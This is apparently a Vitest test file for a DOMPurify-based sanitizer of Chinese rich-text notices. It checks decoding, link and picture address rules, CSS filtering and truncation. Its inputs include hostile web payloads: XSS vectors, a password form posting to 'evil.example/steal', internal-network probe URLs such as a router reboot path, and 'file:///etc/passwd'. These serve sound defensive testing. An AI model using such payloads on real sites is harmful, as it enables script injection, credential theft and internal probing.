// @vitest-environment jsdom
// DOMPurify needs a DOM that behaves like a browser's while it removes nodes; happy-dom does not.
import { describe, expect, it } from 'vitest'
import { CUT_NOTE, cutBody, decodeBase64Utf8, MAX_BODY_CHARS, MAX_BODY_ELEMENTS, rewriteUploads, sanitizeHtml, warmUpSanitizer } from './sanitize'

/**
 * `btoa` reads one byte from each character, so every byte becomes the character of the same code.
 * The bytes are spread into arguments, which suits short samples only.
 */
const bytesBase64 = (bytes: Iterable<number>) => btoa(String.fromCharCode(...bytes))
/**
 * The text goes through UTF-8 first because `btoa` throws on characters above U+00FF, Chinese
 * among them.
 */
const base64 = (text: string) => bytesBase64(new TextEncoder().encode(text))

/** The sanitized body as a tree, to ask what survived. */
function clean(html: string): HTMLElement {
  const box = document.createElement('div')
  // Parsing the output again shows the elements a browser would build from it, which a look at the
  // string could miss.
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('decodeBase64Utf8', () => {
  const body = '<p style="color:red">关于2024年春节放假的通知：请各部门于2月8日前完成交接。</p>'

  it('gives back UTF-8 text, Chinese included, in the forms servers send it', () => {
    const encoded = base64(body)
    expect(decodeBase64Utf8(encoded)).toBe(body)
    // wrapped in lines of 76, without padding, in the URL-safe alphabet
    expect(decodeBase64Utf8(encoded.replace(/.{76}/g, '$&\r\n'))).toBe(body)
    // The text is 7 bytes long, so its Base64 ends in two "=" signs; `atob` accepts it with both
    // taken off.
    expect(decodeBase64Utf8(base64('通知1').replace(/=+$/, ''))).toBe('通知1')
    // The sample is chosen to contain a character that differs between the alphabets: `<p>`
    // encodes to "PHA+", which is sent here as "PHA-".
    expect(decodeBase64Utf8(base64('<p>?>>通知</p>').replace(/\+/g, '-').replace(/\//g, '_'))).toBe('<p>?>>通知</p>')
  })

  // Three inputs fail in different ways: characters outside the alphabet, and "abcde", whose
  // length leaves one character over a group of four. Values that are not strings return before
  // `atob` is called.
  it.each([['<p>不是Base64</p>'], ['%%%%'], ['abcde'], [''], [undefined], [null], [42], [{ content: 'x' }]])(
    'gives an empty text for %j instead of failing',
    (input) => {
      expect(decodeBase64Utf8(input)).toBe('')
    },
  )

  it('keeps what it can of bytes that are not UTF-8', () => {
    // 0xff cannot occur in UTF-8, and 0xe9 opens a three-byte sequence that the text ends before
    // completing. Each becomes one U+FFFD, and the `<p>` before them survives.
    expect(decodeBase64Utf8(bytesBase64([0x3c, 0x70, 0x3e, 0xff, 0xe9]))).toBe('<p>\ufffd\ufffd')
  })
})

describe('rewriteUploads', () => {
  it.each([
    ['<img src="./uploads/2024/a.png">', '<img src="../uploads/2024/a.png">'],
    ['<img src="./uploads/a.png"><a href="./uploads/b.pdf">b</a>', '<img src="../uploads/a.png"><a href="../uploads/b.pdf">b</a>'],
    // a body that already points one folder up keeps its address
    ['<img src="../uploads/a.png">', '<img src="../uploads/a.png">'],
    ['<img src="../uploads/a.png"><a href="./uploads/b.pdf">b</a>', '<img src="../uploads/a.png"><a href="../uploads/b.pdf">b</a>'],
    ['<p>目录x./uploads</p>', '<p>目录x../uploads</p>'],
    ['<img src="/uploads/a.png"> uploads', '<img src="/uploads/a.png"> uploads'],
    ['', ''],
  ])('%s → %s', (html, expected) => {
    expect(rewriteUploads(html)).toBe(expected)
  })

  it('gives an empty text for what is not text', () => {
    expect(rewriteUploads(undefined)).toBe('')
    expect(rewriteUploads(7)).toBe('')
  })
})

describe('sanitizeHtml', () => {
  it('treats a body alike after the sanitizer was readied ahead, however often', () => {
    const body = '<p style="position:fixed;color:red"><a href="https://a.example/x">链接</a><img src="javascript:alert(1)"></p>'
    const before = sanitizeHtml(body)
    warmUpSanitizer()
    warmUpSanitizer()
    expect(sanitizeHtml(body)).toBe(before)
    expect(before).toBe('<p style="color: red;"><a href="https://a.example/x" target="_blank" rel="noopener noreferrer">链接</a><img></p>')
  })

  it('keeps the formatting an editor produces', () => {
    const box = clean(
      '<h2>通知</h2><p style="text-align: center;"><b>粗体</b><i>斜体</i><u>下划线</u>' +
        '<span style="color: rgb(255, 0, 0); font-size: 18px;">红字</span><font color="#00f" size="4">旧式</font></p>' +
        '<ol start="3"><li>第一</li></ol><ul><li>第二</li></ul>' +
        '<table border="1"><tbody><tr><th>项</th><td colspan="2" style="background-color: yellow;">内容</td></tr></tbody></table>' +
        '<img src="../uploads/a.png" alt="图一" width="300"><img src="https://oa.example.org/b.jpg">',
    )
    expect(box.querySelector('h2')?.textContent).toBe('通知')
    // Styles are compared in part, because `tidyStyle` writes back the browser's own serialization
    // and not the text that came in.
    expect(box.querySelector('p')?.getAttribute('style')).toContain('text-align: center')
    expect([...box.querySelectorAll('b, i, u')].map((n) => n.textContent)).toEqual(['粗体', '斜体', '下划线'])
    expect(box.querySelector('span')?.getAttribute('style')).toMatch(/color: rgb\(255, 0, 0\);.*font-size: 18px/)
    expect(box.querySelector('font')?.getAttribute('color')).toBe('#00f')
    expect(box.querySelector('ol')?.getAttribute('start')).toBe('3')
    expect(box.querySelectorAll('li')).toHaveLength(2)
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(box.querySelector('td')?.getAttribute('style')).toContain('background-color: yellow')
    // A relative picture address comes back exactly as written, since `pictureAddress` resolves it
    // only to compare origins. The https one has a scheme and goes through `serverAddress`.
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual(['../uploads/a.png', 'https://oa.example.org/b.jpg'])
    expect(box.querySelector('img')?.getAttribute('alt')).toBe('图一')
  })

  it.each([
    ['a picture with an error handler', '<img src=x onerror=alert(1)>文字', 'img'],
    ['a script', '<script>alert(1)</script>文字', 'p'],
    ['a handler on ordinary text', '<p onclick="alert(1)" onmouseover="alert(2)">文字</p>', 'p'],
    ['a frame', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>文字', 'p'],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">文字', 'p'],
    ['a vector picture with a handler', '<svg><g onload="alert(1)"></g></svg>文字', 'p'],
    ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">文字', 'p'],
  ])('runs nothing of %s and keeps the text', (_name, html) => {
    const out = sanitizeHtml(html)
    // Without this check an empty result would pass the next one.
    expect(out).toContain('文字')
    // The pattern runs over the whole string, so it also fails when a script's source is left
    // behind as visible text after its tag has gone.
    expect(out).not.toMatch(/alert|<script|onerror|onclick|onload|iframe|object|embed|svg|meta|base/i)
  })

  it.each([
    ['javascript:alert(1)'],
    ['JaVaScRiPt:alert(1)'],
    [' javascript:alert(1)'],
    ['java\tscript:alert(1)'],
    ['&#106;avascript:alert(1)'],
    ['vbscript:msgbox(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['#/login'],
    ['?page=2'],
    ['./'],
    [''],
    ['//evil.example/doc.pdf'],
    ['/\\evil.example/doc.pdf'],
  ])('keeps a link to %j only as its text', (href) => {
    const box = clean(`<a href="${href}">点我</a>`)
    const link = box.querySelector('a')
    expect(link?.textContent).toBe('点我')
    expect(link?.hasAttribute('href')).toBe(false)
    expect(link?.hasAttribute('target')).toBe(false)
  })

  it.each([['../uploads/doc.pdf'], ['uploads/a.png'], ['/uploads/%E5%8A%9E%E6%B3%95.docx'], ['uploads/2025/b.zip?v=2']])(
    'keeps a link to the file %j on the server of the pictures, as written',
    (href) => {
      const link = clean(`<a href="${href}">附件下载</a>`).querySelector('a')!
      expect(link.getAttribute('href')).toBe(href)
      expect(link.getAttribute('target')).toBe('_blank')
    },
  )

  // The body's own `target` and `rel` are not on the attribute list and are dropped. The hook
  // writes its values after that pass; set any earlier, they would be dropped too.
  it('opens web links in a new window without giving it the app', () => {
    const box = clean('<a href="https://www.example.org/a?b=1" target="_self" rel="opener">官网</a>')
    const link = box.querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://www.example.org/a?b=1')
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toContain('noopener')
  })

  it.each([
    ['javascript:alert(1)', null],
    ['data:text/html;base64,PHNjcmlwdD4=', null],
    ['data:image/svg+xml,<svg onload=alert(1)>', null],
    ['data:image/png;base64,iVBORw0KGgo=', 'data:image/png;base64,iVBORw0KGgo='],
    // another host in the page's own scheme: plain http from an http page
    ['//cdn.example.org/a.png', null],
    ['uploads/a.png', 'uploads/a.png'],
  ])('a picture from %j keeps the address %j', (src, kept) => {
    // `?? null` gives a picture that is missing altogether the same result as one without a `src`.
    expect(clean(`<img src="${src}" alt="图">`).querySelector('img')?.getAttribute('src') ?? null).toBe(kept)
  })

  // Form elements are not on the tag list, and DOMPurify by default keeps the content of an
  // element it removes. The addresses in `action` and `formaction` go with their elements.
  it('takes out forms and their controls but keeps their text', () => {
    const box = clean(
      '<form action="https://evil.example/steal" method="post"><p>请输入密码</p>' +
        '<input type="password" name="pw"><select><option>甲</option></select><textarea>乙</textarea>' +
        '<button type="submit" formaction="https://evil.example/">提交</button></form>',
    )
    expect(box.querySelector('form, input, select, option, textarea, button')).toBeNull()
    expect(box.textContent).toContain('请输入密码')
    expect(box.innerHTML).not.toContain('evil.example')
  })

  it('leaves no style sheet that could restyle the app', () => {
    const box = clean('<style>body{display:none} .van-tabbar{visibility:hidden}</style><link rel="stylesheet" media="all"><p>正文</p>')
    expect(box.querySelector('style, link')).toBeNull()
    // Exact equality matters here: the rules inside `<style>` must not turn up as text in the
    // body.
    expect(box.textContent).toBe('正文')
  })

  // The rows vary case and add `!important`, because the check works on the parsed declarations,
  // where neither hides a property.
  it.each([
    ['position:fixed;inset:0;background:red;z-index:9999'],
    ['POSITION: FIXED; inset: 0; background: red; Z-INDEX: 9999'],
    ['position: sticky !important; inset: 0; background: red; z-index: 2147483647 !important'],
    ['position: absolute; inset: 0; background: red'],
  ])('keeps a layer styled %j from being positioned or stacked', (style) => {
    const layer = clean(`<div style="${style}">遮罩</div>`).querySelector('div')!
    expect(layer.textContent).toBe('遮罩')
    expect(layer.style.getPropertyValue('position')).toBe('')
    expect(layer.style.getPropertyValue('z-index')).toBe('')
    // The background must survive, which shows that single declarations are removed and not the
    // whole style.
    expect(layer.style.getPropertyValue('background')).not.toBe('')
  })

  // `class` and `id` fail the attribute list. DOMPurify lets `data-` and `aria-` attributes
  // through apart from that list, so they need the two switches in `CONFIG`.
  it("borrows none of the app's own classes or ids", () => {
    const layer = clean('<div class="van-overlay van-popup" id="app" data-v="1" aria-hidden="true">遮罩</div>').querySelector('div')!
    expect(layer.getAttributeNames()).toEqual([])
  })

  it.each([[undefined], [null], [12], [{}], ['']])('gives an empty body for %j', (input) => {
    expect(sanitizeHtml(input)).toBe('')
  })

  // the page and the API server share the test page's origin (jsdom: http://localhost:3000)
  const page = window.location.origin

  // The URL parser reads a backslash as a slash, so "/\host" and "\\host" name another host, not a
  // path. Port 8080 makes another origin than the page's port 3000. Upper case and a leading space
  // do not hide a scheme from `schemeOf`.
  it.each([
    ['../uploads/a.png', '../uploads/a.png'],
    ['/uploads/a.png', '/uploads/a.png'],
    [`${page}/uploads/a.png`, `${page}/uploads/a.png`],
    ['https://cdn.example.org/a.png', 'https://cdn.example.org/a.png'],
    ['http://10.0.0.1/router/admin.png', null],
    ['HTTP://192.168.1.1/cgi-bin/reboot', null],
    [' http://intranet.velmora.example/probe.gif', null],
    ['http://localhost:8080/a.png', null],
    ['/\\evil.example/a.png', null],
    ['\\\\evil.example\\a.png', null],
    ['https://user:pw@cdn.example.org/a.png', null],
    ['ftp://files.example.org/a.png', null],
  ])('a picture from %j is asked for at %j, never from another host over plain http', (src, kept) => {
    expect(clean(`<img src="${src}" alt="图">`).querySelector('img')?.getAttribute('src') ?? null).toBe(kept)
  })

  it.each([
    ['background: url(https://tracker.example/p.gif); color: red'],
    ['background-image: URL("http://10.0.0.1/x.png"); color: red'],
    ['background-image: u\\72 l(x.png); color: red'],
    ['list-style-image: url(x.png); color: red'],
    ['cursor: url(x.cur), auto; color: red'],
    ['border-image: url(x.png) 30 round; color: red'],
    ['background-image: image-set("x.png" 1x); color: red'],
    ['background-image: -webkit-image-set(url(x.png) 1x); color: red'],
    ['--probe: url(x.png); background-image: var(--probe); color: red'],
    ['background: /* */ url/**/(x.png); color: red'],
    ['behavior: url(x.htc); color: red'],
    ['margin-top: -300px; color: red'],
    ['margin: -1em 0 0 0; color: red'],
    ['margin-left: calc(0px - 100vw); color: red'],
    ['z-index: 10; color: red'],
    ['position: relative; top: -200px; color: red'],
  ])('a style %j keeps its colour and loads or lifts nothing', (style) => {
    // Some styles contain double quotes, which would end the attribute early if they were not
    // escaped.
    const box = clean(`<p style="${style.replace(/"/g, '&quot;')}">正文</p>`)
    const kept = box.querySelector('p')!
    expect(kept.textContent).toBe('正文')
    expect(kept.style.color).toBe('red')
    const text = (kept.getAttribute('style') ?? '').toLowerCase()
    // The written attribute is searched, not single properties, so a leftover under any property
    // name is found. `-\d` finds negative lengths.
    expect(text).not.toMatch(/url|image|var\(|-\d|behavior|z-index|position/)
  })

  // Each side has to be `auto` or a length without a minus sign: "10px 5%" matches
  // `OUTWARD_FREE_MARGIN` as "10px " and then "5%".
  it.each([['margin: 0 auto'], ['margin: 10px 5%'], ['margin-top: 1.5em']])('a harmless margin %j stays', (style) => {
    expect(clean(`<p style="${style}">正文</p>`).querySelector('p')!.getAttribute('style')).toContain('margin')
  })

  // Plain http is accepted for a link although it is refused for another host's picture, as `tidy`
  // asks `serverAddress` for 'open' and not for 'show'. An address that starts with "//" has no
  // scheme and is refused before that call. An accepted link carries the address the rule
  // returned, hence the lower-case host.
  it.each([
    ['https://www.velmora.example/guide?a=1', 'https://www.velmora.example/guide?a=1'],
    ['HTTPS://WWW.velmora.example/', 'https://www.velmora.example/'],
    ['http://intranet.velmora.example/oa', 'http://intranet.velmora.example/oa'],
    ['//evil.example/a', null],
    ['https://user:pw@evil.example/', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['tel:110', null],
    ['file:///etc/passwd', null],
  ])('a link to %j opens %j through the kit\'s rule', (href, kept) => {
    const link = clean(`<a href="${href}">链接</a>`).querySelector('a')!
    expect(link.getAttribute('href')).toBe(kept)
    expect(link.textContent).toBe('链接')
  })
})

describe('bodies too large to show at once', () => {
  // The note keeps its class, which is not an allowed attribute, because `sanitizeHtml` appends it
  // after the sanitizing.
  const noted = (out: string) => out.endsWith(`<p class="qb-rich-text__cut">${CUT_NOTE}</p>`)

  // The body has 1,000 start tags from the first part and 300 from the second, with at most two
  // formatting elements open, so it stays under every limit.
  it('leaves an ordinary body whole, without the note', () => {
    const body = '<p>第一段</p>'.repeat(1000) + '<p><b>粗体<i>斜体</i></b></p>'.repeat(100)
    expect(cutBody(body)).toEqual({ html: body, cut: false })
    expect(noted(sanitizeHtml(body))).toBe(false)
  })

  // The rows reach different limits. The unclosed `<font>` tags all differ, so the 17th ends the
  // body. The plain text is cut by characters alone. The table is cut after 5,000 start tags, but
  // the parser adds a `<tbody>`, and `keepFirstElements` then drops the 5,001st element.
  it.each([
    ['100 000 paragraphs', '<p>第1段</p>'.repeat(100_000)],
    ['100 000 line breaks', '<br>'.repeat(100_000)],
    ['a table of 100 000 cells', '<table><tr>' + '<td>格</td>'.repeat(100_000) + '</tr></table>'],
    // the parser opens all of them again in every later paragraph
    ['600 formatting elements left open', '<p>' + Array.from({ length: 600 }, (_, i) => `<font color="#${i}">`).join('') + '<p>字'.repeat(4000)],
    ['one text of a million characters', '字'.repeat(1_000_000)],
  ])('cuts %s to a size that shows at once, with the note', (_name, body) => {
    const out = sanitizeHtml(body)
    expect(noted(out)).toBe(true)
    // The output may be longer than the cut input, since serializing adds missing end tags and the
    // note follows.
    expect(out.length).toBeLessThanOrEqual(MAX_BODY_CHARS * 2)
    const box = document.createElement('div')
    box.innerHTML = out
    // The one element above the limit is the note's own paragraph.
    expect(box.querySelectorAll('*').length).toBeLessThanOrEqual(MAX_BODY_ELEMENTS + 1)
  })

  it('keeps the beginning of a cut body', () => {
    const box = clean('<h2>通知</h2>' + '<p>段落</p>'.repeat(10_000))
    expect(box.querySelector('h2')?.textContent).toBe('通知')
    // The heading takes one of the 5,000 elements, which leaves 4,999 paragraphs; the note's
    // paragraph makes up the number.
    expect(box.querySelectorAll('p')).toHaveLength(MAX_BODY_ELEMENTS)
    expect(box.lastElementChild?.textContent).toBe(CUT_NOTE)
  })

  // In the first body the open `<b>` count stops at 3 however often it repeats, and the 3,000
  // start tags stay under the limit. Attributes are part of the comparison, so 17 fonts of
  // different sizes count as 17, one above `MAX_OPEN_FORMATTING`.
  it('counts open formatting as the parser keeps it: alike ones at most three times', () => {
    // careless but ordinary: the same bold left open in every paragraph
    expect(cutBody('<p><b>要点<p>说明'.repeat(1000)).cut).toBe(false)
    expect(cutBody('<p><b>要点</b></p>'.repeat(1000)).cut).toBe(false)
    expect(cutBody(Array.from({ length: 17 }, (_, i) => `<font size="${i}">`).join('')).cut).toBe(true)
  })

  // The emoji takes two UTF-16 units, at indexes 199,999 and 200,000. A cut at 200,000 would keep
  // only its first half, so `cutBody` stops one unit earlier.
  it('never cuts a character in two', () => {
    const body = 'a'.repeat(MAX_BODY_CHARS - 1) + '😀'
    const { html, cut } = cutBody(body)
    expect(cut).toBe(true)
    expect(html).toBe('a'.repeat(MAX_BODY_CHARS - 1))
  })
})
